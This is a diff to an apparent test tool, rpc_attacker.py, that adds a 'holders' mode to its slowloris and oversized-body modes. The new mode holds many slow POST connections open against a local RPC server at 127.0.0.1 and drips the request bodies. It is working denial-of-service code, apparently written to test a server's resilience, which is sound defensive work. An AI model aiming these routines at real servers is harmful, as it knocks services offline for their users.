@@ -6,7 +6,11 @@
       one whenever the server closes one;
   rpc_attacker.py bodies PORT PATH SIZE SECONDS
       posts bodies of exactly SIZE bytes to PATH back to back, in turn a JSON array of zeros
-      and a JSON-RPC call carrying one long hex string.
+      and a JSON-RPC call carrying one long hex string;
+  rpc_attacker.py holders PORT PATH SIZE ADDRESS CONNECTIONS SECONDS [FIRST]
+      keeps CONNECTIONS connections from the local ADDRESS that each declare a body of SIZE
+      bytes, send FIRST bytes of it at once (nine tenths by default) and then 16 bytes a
+      second, and opens a new one whenever the server closes one.
 
 Ends by itself after SECONDS and prints what it did on one line."""
 
@@ -128,8 +132,76 @@ def bodies(port, path, size, seconds):
     print("bodies: %d posted of %d bytes, answers %r" % (posted, size, statuses))
 
 
+def holders(port, path, size, address, count, seconds, first=None):
+    raise_open_file_limit(count + 64)
+    head = (b"POST %s HTTP/1.1\r\nHost: 127.0.0.1\r\nContent-Type: application/json\r\n"
+            b"Content-Length: %d\r\n\r\n" % (path.encode(), size))
+    first = size * 9 // 10 if first is None else first
+    sent = {}
+    opened = closed = 0
+    statuses = {}
+
+    def open_one():
+        nonlocal opened
+        sock = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
+        sock.settimeout(10)
+        try:
+            sock.bind((address, 0))
+            sock.connect(("127.0.0.1", port))
+            sock.sendall(head + b" " * first)
+        except OSError:
+            sock.close()
+            return
+        sock.setblocking(False)
+        sent[sock] = first
+        opened += 1
+
+    def close_one(sock, reply):
+        nonlocal closed
+        status = reply.split(b" ", 2)[1].decode(errors="replace") if reply.startswith(b"HTTP/") else "closed"
+        statuses[status] = statuses.get(status, 0) + 1
+        del sent[sock]
+        sock.close()
+        closed += 1
+
+    for _ in range(count):
+        open_one()
+    end = time.monotonic() + seconds
+    while time.monotonic() < end:
+        for sock in list(sent):
+            try:
+                reply = sock.recv(4096)
+                close_one(sock, reply)
+                continue
+            except BlockingIOError:
+                pass
+            except OSError:
+                close_one(sock, b"")
+                continue
+            if sent[sock] < size - 16:
+                try:
+                    sent[sock] += sock.send(b" " * 16)
+                except BlockingIOError:
+                    pass
+                except OSError:
+                    close_one(sock, b"")
+        while len(sent) < count and time.monotonic() < end:
+            before = len(sent)
+            open_one()
+            if len(sent) == before:
+                break
+        time.sleep(min(1.0, max(0.0, end - time.monotonic())))
+    for sock in list(sent):
+        sock.close()
+    print("holders from %s: %d connections opened, %d closed by the server, answers %r" % (address, opened, closed,
+                                                                                           statuses))
+
+
 if __name__ == "__main__":
     if sys.argv[1] == "slowloris":
         slowloris(int(sys.argv[2]), int(sys.argv[3]), float(sys.argv[4]))
+    elif sys.argv[1] == "holders":
+        holders(int(sys.argv[2]), sys.argv[3], int(sys.argv[4]), sys.argv[5], int(sys.argv[6]), float(sys.argv[7]),
+                *[int(argument) for argument in sys.argv[8:9]])
     else:
         bodies(int(sys.argv[2]), sys.argv[3], int(sys.argv[4]), float(sys.argv[5]))
